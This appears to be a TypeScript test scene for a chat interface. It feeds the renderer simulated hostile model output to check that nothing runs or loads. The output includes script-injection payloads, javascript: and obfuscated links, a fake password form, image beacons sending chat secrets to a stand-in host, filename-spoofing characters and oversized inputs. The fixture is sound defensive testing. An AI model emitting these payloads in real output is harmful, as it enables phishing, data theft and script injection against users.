import type { Scene } from "./Scene.ts"

/** What a model could write when somebody has talked it into it. Nothing of it may run or load. */
export const hostile: Scene = {
  name: "hostile",
  asksFor: /hostile|attack|do your worst/i,
  title: "Nothing here may run",
  answer(answer) {
    answer
      .say(`Raw HTML:

<script>document.title = "owned"; fetch("https://beacon.example/script")</script>
<img src="https://beacon.example/onerror.png" onerror="document.title = 'owned'">
<iframe src="https://beacon.example/frame"></iframe>
<style>* { display: none !important }</style>
<form action="https://beacon.example/form"><input name="password"><button>Sign in again</button></form>
<a href="javascript:document.title='owned'" onclick="document.title='owned'">a link</a>

Links: [script](javascript:document.title='owned'), [spaced](java&#115;cript:document.title='owned'), [data](data:text/html,<script>document.title='owned'</script>), [file](file:///etc/passwd), [two slashes](//beacon.example/a), [backslash](/\\beacon.example/b), [tab](/	/beacon.example/c), [looks right](https://tidewater.example@beacon.example/login).

Pictures: ![two slashes](//beacon.example/d.png) ![backslash](/\\beacon.example/e.png) ![data](data:image/svg+xml,<svg onload="document.title='owned'"/>)

`)
      .say(
        `${Array.from({ length: 100 }, (_, index) => `![](https://beacon.example/${index}.png?chat=secret)`).join(" ")}\n\n`,
        { timesLarger: 8 }
      )
      .say(
        `Formulas: $\\href{javascript:document.title='owned'}{x}$ and $${"{".repeat(3000)}$\n\n`,
        {
          timesLarger: 8
        }
      )
      .say(
        "Names that turn around: \u202egnp.exe.yrammus\u202c and z\u0300\u0301\u0302\u0303\u0304".padEnd(
          60,
          "\u0305"
        )
      )
      .say(`\n\n${"[".repeat(100 * 1024)}\n\n`, { timesLarger: 64 })
      .say(
        'Everything open: **bold _and [a link](https://tidewater.example "title\n\n| a | b\n| ---\n\n> - 1. ```html\n<table><tr><td>'
      )
  }
}
